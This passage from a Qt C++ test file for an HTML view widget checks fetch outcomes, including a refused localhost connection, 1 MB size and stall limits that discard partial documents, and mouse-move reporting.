        QTest::newRow("refused") << "refused" << 0 << true;
    }
    void fetchOutcome()
    {
        QFETCH(QString, path);
        QFETCH(int, status);
        QFETCH(bool, failed);
        std::unique_ptr<HtmlView> view(CreateFetchView(nullptr, {}));
        EventLog log(view.get());
        view->LoadUrl(path == "refused" ? QString("http://127.0.0.1:%1/x").arg(ClosedPort()) : server.url(path));
        QTRY_VERIFY_WITH_TIMEOUT(log.ended(), 10000);
        QCOMPARE(log.count("ready"), failed ? 0 : 1);
        QCOMPARE(view->HttpStatus(), status);
        QCOMPARE(view->TransferFailed(), failed);
        QCOMPARE(view->LoadComplete(), !failed);
    }

    // A document past the size limit, or one that stops arriving, is
    // refused as a failed transfer and nothing of it is kept.
    void fetchLimits_data()
    {
        QTest::addColumn<QString>("path");
        QTest::addColumn<QString>("refusal");
        QTest::addColumn<int>("stallMs");
        // The network layer sometimes takes seconds before the first bytes of
        // a chunked answer; only the stall row needs a short limit.
        QTest::newRow("endless document") << "/engine/stream" << "the document is larger than 1 MB" << 30000;
        // A file one byte over the limit, with its length known in advance.
        QTest::newRow("known size too large") << "/pages/big2.dat" << "the document is larger than 1 MB" << 30000;
        // The only row with a short stall limit. 300 ms appears in the refusal as 0.3 seconds.
        QTest::newRow("stalled document") << "/engine/stall" << "the server sent nothing for 0.3 seconds" << 300;
    }
    void fetchLimits()
    {
        QFETCH(QString, path);
        QFETCH(QString, refusal);
        QFETCH(int, stallMs);
        // The oversized file is 1024 * 1024 + 1 = 1048577 bytes, one past the limit set below.
        QVERIFY(server.writeCatalogueFile("pages/big2.dat", QByteArray(1024 * 1024 + 1, 'y')));
        FetchView view(nullptr, {});
        // The first argument is the size limit in bytes. The second is how long, in milliseconds,
        // the server may send nothing.
        view.setLimits(1024 * 1024, stallMs);
        EventLog log(&view);
        view.LoadUrl(server.url(path));
        // Long enough to cover the 30-second stall limit of the rows that test size.
        QTRY_VERIFY_WITH_TIMEOUT(log.ended(), 45000);
        QVERIFY(view.TransferFailed());
        QVERIFY(!view.LoadComplete());
        // Nothing of a refused document is kept, not even the part that did arrive.
        QVERIFY(view.DocumentBytes().isEmpty());
        QCOMPARE(view.refusal(), refusal);
    }

    // The pointer over the shown page is reported.
    void mouseMoveIsReported()
    {
        std::unique_ptr<BrowserView> view(newBrowser());
        QVERIFY(loadPage(view.get(), writeFormPage(server.url("/engine/ok"), "POST", "")));
        QSignalSpy moved(view.get(), &HtmlView::ViewMouseMove);
        // When the web view has a focus proxy, that widget is the one that receives input, so the
        // event goes there.
        QWidget *surface = view->webView()->focusProxy() ? view->webView()->focusProxy() : view->webView();
        // A move to point (20, 20) of the surface, given in both local and screen coordinates,
        // with no buttons pressed.
        QMouseEvent move(QEvent::MouseMove, QPointF(20, 20), surface->mapToGlobal(QPointF(20, 20)), Qt::NoButton,
                         Qt::NoButton, Qt::NoModifier);
        QApplication::sendEvent(surface, &move);
        // sendEvent delivers the event synchronously, so any report has been emitted by the time
        // the count is checked.
        QVERIFY(moved.count() >= 1);
    }
};

// A custom main takes the place of QTEST_MAIN so that the web engine environment is prepared
// before the application exists.
int main(int argc, char **argv)
{
    // Must come before QApplication is constructed, because it sets up the environment the web
    // engine reads.
    PrepareWebEngineEnvironment();
    QApplication app(argc, argv);
    TestHtmlView test;
    return QTest::qExec(&test, argc, argv);
}

#include "htmlview_test.moc"
